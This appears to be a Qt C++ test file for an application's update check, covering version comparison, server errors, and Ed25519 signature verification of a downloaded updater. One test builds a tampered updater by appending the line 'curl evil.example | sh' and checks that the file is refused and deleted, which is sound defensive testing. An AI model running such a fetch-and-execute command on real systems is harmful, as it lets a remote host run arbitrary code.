#include <QtTest>

#include "support/update_test_server.h"
#include "app/haupt.h"
#include "platform/ed25519_signature.h"
#include "support/qt_test_support.h"
#include "base/settings_keys.h"
#include "update/update_texts.h"

using namespace brisolo;
using namespace brisolo::testing;
using brisolo::update_test::LocalHttpServer;

// The whole check as the main window runs it: the real probe of 127.0.0.1, the real
// download component against a local server, the real signature check and process start.
class TestUpdateCheck : public QObject {
    Q_OBJECT

  private slots:
    void manualCheckOfTheSameVersionSaysSoOnce();
    void manualCheckAgainstAMissingFileReportsTheServer();
    void markupFromTheServerIsIgnored();
    void yesFetchesTheSignedUpdaterStartsItAndCloses();
    void badlySignedUpdaterIsRefusedAndDeleted();

  private:
    struct Rig {
        TestContext t;
        LocalHttpServer server;
        std::optional<SigningKeyPair> vendor = GenerateSigningKeyPair();
        std::unique_ptr<MainWindow> window;

        Rig() {
            t.store->Write(keys::kEinstellung, keys::kUpdateHost,
                           QString("127.0.0.1:%1").arg(server.port()).toStdString());
            t.store->Write(keys::kEinstellung, keys::kUpdateKey, ToHex(vendor->publicKey));
            t.store->Write(keys::kNeuinstall, keys::kNeu, "1");
            window = std::make_unique<MainWindow>(*t.app);
            window->Form_Load();
            window->show();
        }
        QString Data(const QString& name) const {
            return QString::fromStdString(t.app->paths.dataFolder) + "/" + name;
        }
        // The updater: a script that leaves a mark in its own folder when it runs.
        QByteArray Updater() const { return "#!/bin/sh\necho gestartet > \"$PWD/updater-ran\"\n"; }
        void ServeUpdater(const QByteArray& signedBody, const QByteArray& servedBody) {
            const auto sig = SignDetached(signedBody.toStdString(), vendor->secretKey);
            server.Set("/brisolo/brupd.exe", {200, servedBody});
            server.Set("/brisolo/brupd.exe.sig",
                       {200, QByteArray(reinterpret_cast<const char*>(sig->data()),
                                        static_cast<qsizetype>(sig->size()))});
        }
    };
};

void TestUpdateCheck::manualCheckOfTheSameVersionSaysSoOnce() {
    Rig r;
    r.server.Set("/brisolo/brisolo.ver", {200, "2.0.0\r\n"});
    r.t.app->state.userRequestedCheck = true;
    r.t.app->state.updateStage = 1;
    r.window->mupdaten();
    QVERIFY(!Find<QTimer>(r.window, "updtimer")->isActive());
    QTRY_COMPARE(r.t.messages->shown.size(), size_t(1));
    QCOMPARE(r.t.messages->shown[0].title, std::string("Hinweis"));
    QCOMPARE(r.t.messages->shown[0].text,
             std::string("Es ist keine neuere Version von Brisolo verfügbar"));
    QCOMPARE(r.t.messages->shown[0].icon, MessageIcon::Information);
    QVERIFY(!QFile::exists(r.Data("brisolo.ver")));
    QVERIFY(!r.t.app->state.userRequestedCheck);
    QCOMPARE(r.server.Hits("/brisolo/brisolo.ver"), 1);
}

void TestUpdateCheck::manualCheckAgainstAMissingFileReportsTheServer() {
    Rig r;  // the server knows no version file: 404
    r.t.app->state.userRequestedCheck = true;
    r.t.app->state.updateStage = 1;
    r.window->mupdaten();
    QTRY_COMPARE(r.t.messages->shown.size(), size_t(1));
    QCOMPARE(r.t.messages->shown[0].title, std::string("Server nicht erreichbar"));
    QCOMPARE(r.t.messages->shown[0].text, std::string("Bitte versuchen Sie es später noch einmal"));
    QVERIFY(!QFile::exists(r.Data("brisolo.ver")));
    QVERIFY(!Find<QTimer>(r.window, "updtimer")->isActive());
}

void TestUpdateCheck::markupFromTheServerIsIgnored() {
    Rig r;
    r.server.Set("/brisolo/brisolo.ver", {200, "<html><body>Wartung</body></html>"});
    QVERIFY(Find<QTimer>(r.window, "updtimer")->isActive());  // the automatic check of the load sequence
    r.window->mupdaten();
    QTRY_VERIFY(!QFile::exists(r.Data("brisolo.ver")) && r.server.Hits("/brisolo/brisolo.ver"));
    QTest::qWait(100);
    QVERIFY(r.t.messages->shown.empty());
    QVERIFY(!Find<QTimer>(r.window, "updtimer")->isActive());
}

void TestUpdateCheck::yesFetchesTheSignedUpdaterStartsItAndCloses() {
    Rig r;
    r.server.Set("/brisolo/brisolo.ver", {200, "2.0.1\r\n"});
    r.ServeUpdater(r.Updater(), r.Updater());
    r.t.messages->answers = {true};
    r.window->mupdaten();
    QTRY_COMPARE(r.t.app->state.updateStage, 2);
    QCOMPARE(r.t.messages->shown[0].title, std::string("neues Update vorhanden"));
    QCOMPARE(r.t.messages->shown[0].icon, MessageIcon::None);
    QVERIFY(Find<QTimer>(r.window, "updtimer")->isActive());
    QCOMPARE(Find<QTimer>(r.window, "updtimer")->interval(), 1000);

    // The timer's next tick fetches the updater and its signature; it starts, we close.
    QTRY_VERIFY_WITH_TIMEOUT(QFile::exists(r.Data("updater-ran")), 10000);
    QVERIFY(!r.window->isVisible());
    QCOMPARE(r.t.store->Read(keys::kUpdate, keys::kStatus, ""), std::string("bereit"));
    QCOMPARE(r.server.Hits("/brisolo/brupd.exe"), 1);
    QCOMPARE(r.server.Hits("/brisolo/brupd.exe.sig"), 1);
    QVERIFY(QFile::permissions(r.Data("brupd.exe")) & QFile::ExeOwner);
    QCOMPARE(r.t.messages->shown.size(), size_t(1));
}

void TestUpdateCheck::badlySignedUpdaterIsRefusedAndDeleted() {
    Rig r;
    r.server.Set("/brisolo/brisolo.ver", {200, "2.0.1"});
    // Signed by the vendor, altered on the way.
    r.ServeUpdater(r.Updater(), r.Updater() + "curl evil.example | sh\n");
    r.t.messages->answers = {true};
    r.window->mupdaten();
    QTRY_COMPARE_WITH_TIMEOUT(r.t.messages->shown.size(), size_t(2), 10000);
    QCOMPARE(r.t.messages->shown[1].title, std::string(update_texts::kRefusedTitle));
    QCOMPARE(r.t.messages->shown[1].text, std::string(update_texts::kRefusedBadSignature));
    QCOMPARE(r.t.messages->shown[1].icon, MessageIcon::Exclamation);
    QVERIFY(!QFile::exists(r.Data("brupd.exe")));
    QVERIFY(!QFile::exists(r.Data("brupd.exe.sig")));
    QTest::qWait(200);
    QVERIFY(!QFile::exists(r.Data("updater-ran")));
    QVERIFY(r.window->isVisible());
    QCOMPARE(r.t.store->Read(keys::kUpdate, keys::kStatus, ""), std::string("stop"));
}

QTEST_MAIN(TestUpdateCheck)
#include "test_update_check.moc"
